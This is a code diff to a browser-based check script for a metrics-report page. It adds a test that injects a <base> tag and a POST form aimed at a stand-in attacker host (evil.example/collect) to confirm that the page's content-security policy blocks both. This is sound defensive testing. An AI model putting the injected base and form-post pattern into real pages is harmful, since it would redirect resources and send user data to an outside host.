@@ -6,7 +6,8 @@
 //    metric, its verdict in words as metrics-compare --json gives it; the agent grid has a cell per
 //    agent, metric and side, and a frame per suspect;
 //  - the warnings come first, the reports are named, every plot has a text alternative;
-//  - a screenshot is not blank, and printing keeps every plot within the page.
+//  - a screenshot is not blank, and printing keeps every plot within the page;
+//  - a <base> or a form put in the page after it is drawn changes nothing and sends nothing.
 //
 // node check_picture.mjs --modules DIR --html FILE --json FILE --baseline REPORT... [--candidate REPORT...]
 //                        [--screenshot FILE.png]
@@ -279,6 +280,30 @@ try {
   await page.pdf({ path: path.join(profile, 'printed.pdf'), format: 'A4' });
 
   checkQuiet();
+
+  // Markup slipped past the escaping can neither move the page's base nor send a form: the policy's
+  // base-uri and form-action, which default-src does not cover (each refusal is reported, after the
+  // console was checked).
+  const held = await page.evaluate(async () => {
+    const before = document.baseURI;
+    const base = document.createElement('base');
+    base.href = 'https://evil.example/';
+    document.head.append(base);
+    const refused = new Promise((resolve) => {
+      document.addEventListener('securitypolicyviolation', (event) => {
+        if (event.effectiveDirective === 'form-action') resolve(true);
+      });
+      setTimeout(() => resolve(false), 5000);
+    });
+    const form = document.createElement('form');
+    form.action = 'https://evil.example/collect';
+    form.method = 'post';
+    document.body.append(form);
+    form.submit();
+    return { base: document.baseURI === before, form: await refused, still: location.href };
+  });
+  check(held.base, 'a <base> put in the page moves nothing (base-uri)');
+  check(held.form, 'a form put in the page sends nothing (form-action)');
 } finally {
   await close();
 }
